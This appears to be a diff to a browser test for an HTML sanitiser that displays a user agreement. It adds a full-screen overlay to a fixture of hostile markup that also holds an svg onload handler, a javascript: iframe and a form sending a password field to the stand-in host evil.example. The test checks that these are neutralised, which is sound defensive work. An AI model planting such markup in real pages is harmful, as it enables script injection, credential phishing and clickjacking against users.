@@ -13,6 +13,7 @@ const HOSTILE = `<h3 style="text-align:center">协议标题</h3>
 <svg onload="window.__pwned = 5"><circle r="1"/></svg>
 <iframe src="javascript:parent.__pwned = 7"></iframe>
 <form action="https://evil.example"><input name="pwd"></form>
+<div class="van-overlay" style="position:fixed;inset:0;z-index:9999;background-color:#000">盖住</div>
 <ul><li>第一条</li><li>第二条</li></ul>`
 
 test('an agreement with hostile HTML shows its formatting and runs nothing', async (t) => {
@@ -30,6 +31,9 @@ test('an agreement with hostile HTML shows its formatting and runs nothing', asy
   assert.equal(await box.locator('strong').innerText(), '仔细')
   assert.equal(await box.locator('em').innerText(), '以下')
   assert.match((await box.locator('h3').getAttribute('style')) ?? '', /text-align/)
+  // an overlay drawn by the text keeps its colour only, and no class of the app's
+  const cover = box.getByText('盖住', { exact: true })
+  assert.deepEqual(await cover.evaluate((el) => [el.getAttribute('style'), el.getAttribute('class'), getComputedStyle(el).position]), ['background-color: #000', null, 'static'])
   assert.equal(await page.locator('.nav-title').first().innerText(), '用户协议')
   // the browser, parsing the text for the sanitiser, meets the handlers; the content policy refuses them too
   assert.ok(t.refusals.every((m) => /inline event handler/.test(m)), t.refusals.join('\n'))
